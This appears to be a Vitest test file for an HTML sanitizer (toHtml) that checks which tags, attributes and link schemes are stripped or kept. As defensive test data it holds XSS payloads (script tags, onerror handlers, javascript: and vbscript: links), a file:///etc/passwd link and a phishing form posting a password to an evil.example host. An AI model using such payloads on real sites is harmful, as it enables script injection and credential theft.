// @vitest-environment happy-dom
import { describe, expect, it } from 'vitest';
import { EMPTY_MARKUP, toHtml } from './toHtml';

/** The markup parsed inertly (nothing loads), for checks on what survived. */
function parse(markup: string): DocumentFragment {
  const template = document.createElement('template');
  template.innerHTML = markup;
  return template.content;
}

describe('toHtml', () => {
  it.each([
    ['absent', undefined],
    ['null', null],
    ['empty', ''],
    ['only a script', '<script>alert(1)</script>'],
  ])('shows a non-breaking space for %s text', (_label, text) => {
    expect(toHtml(text)).toBe(EMPTY_MARKUP);
  });

  it.each([
    ['plain text', '预约须知：请提前15分钟到达', '预约须知：请提前15分钟到达'],
    ['a line break', 'a<br>b', 'a<br>b'],
    ['paragraphs and bold', '<p>红</p><p><b>粗</b></p>', '<p>红</p><p><b>粗</b></p>'],
    ['a coloured font', '<font color="red">红</font>', '<font color="red">红</font>'],
    ['a list', '<ul><li>一</li></ul>', '<ul><li>一</li></ul>'],
    ['a table', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>'],
  ])('keeps %s', (_label, text, expected) => {
    expect(toHtml(text)).toBe(expected);
  });

  it.each([
    ['a script tag', '<p>x</p><script>window.hacked = 1</script>', 'script'],
    ['an embedded object', '<object data="https://evil.example/x.swf"></object>ok', 'object'],
    ['an iframe', '<iframe srcdoc="<b>x</b>"></iframe>ok', 'iframe'],
    ['a form', '<form action="https://evil.example"><input name="pwd"></form>ok', 'form'],
    ['a style sheet', '<style>body{display:none}</style>ok', 'style'],
    ['an input', '<input name="pwd" type="password">ok', 'input'],
    ['a button', '<button>验证</button>ok', 'button'],
    ['a text area', '<textarea name="t"></textarea>ok', 'textarea'],
    ['an embed', '<embed src="https://evil.example/x">ok', 'embed'],
    ['an SVG', '<svg><a href="https://evil.example"><text>x</text></a></svg>ok', 'svg'],
    ['a frame set', '<frameset><frame src="https://evil.example"></frameset>ok', 'frame'],
  ])('removes %s', (_label, text, tag) => {
    expect(parse(toHtml(text)).querySelector(tag)).toBeNull();
  });

  it.each([
    ['onerror on an image', '<img src="x.png" onerror="alert(1)">', 'img', 'onerror'],
    ['onclick on a link', '<a href="https://a.example" onclick="alert(1)">a</a>', 'a', 'onclick'],
    ['onload on a paragraph', '<p onload="alert(1)">p</p>', 'p', 'onload'],
  ])('removes the event handler %s', (_label, text, tag, attr) => {
    const el = parse(toHtml(text)).querySelector(tag);
    expect(el).not.toBeNull();
    expect(el?.hasAttribute(attr)).toBe(false);
  });

  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['javascript: with blanks and case', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
    ['data:', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
    ['vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
    ['file:', '<a href="file:///etc/passwd">x</a>'],
  ])('drops a %s link', (_label, text) => {
    const link = parse(toHtml(text)).querySelector('a');
    expect(link?.textContent).toBe('x');
    expect(link?.hasAttribute('href')).toBe(false);
  });

  it.each([
    'http://a.example/p',
    'https://a.example/p',
    'ftp://files.example/f',
    'mailto:help@a.example',
    'sms:10086',
    'tel:95566',
    '/relative/page.html',
    'page.html',
    '#top',
  ])('keeps the link %s', (href) => {
    expect(parse(toHtml(`<a href="${href}">x</a>`)).querySelector('a')?.getAttribute('href')).toBe(href);
  });

  it('renders the phishing reply as inert text: no form, no field, no button, no style', () => {
    const reply =
      '<form action=https://evil.example/steal method=post><input name=pwd type=password><button>验证</button></form>' +
      '<style>body{background:url(https://evil.example/b)}</style>';
    const fragment = parse(toHtml(reply));
    expect(fragment.querySelector('form, input, button, style, [action]')).toBeNull();
    expect(fragment.textContent).not.toContain('background');
  });

  it.each([
    ['a style attribute (full-screen overlay)', '<div style="position:fixed;inset:0;z-index:9999">x</div>', 'div', 'style'],
    ['a class (the app\'s own overlay classes)', '<div class="van-overlay">x</div>', 'div', 'class'],
    ['a background beacon', '<table background="https://evil.example/b.png"><tr><td>x</td></tr></table>', 'table', 'background'],
  ])('removes %s', (_label, text, tag, attr) => {
    const el = parse(toHtml(text)).querySelector(tag);
    expect(el).not.toBeNull();
    expect(el?.hasAttribute(attr)).toBe(false);
  });

  it.each([
    ['https', 'https://img.example/a.png', true],
    ['the own origin', '/resource/images/a.png', true],
    ['plain http', 'http://evil.example/beacon.gif', false],
    ['data:', 'data:image/png;base64,AAAA', false],
    ['javascript:', 'javascript:alert(1)', false],
  ])('an image from %s keeps its address: %s', (_label, src, kept) => {
    const img = parse(toHtml(`<img src="${src}" alt="a">`)).querySelector('img');
    expect(img?.hasAttribute('src')).toBe(kept);
  });
});
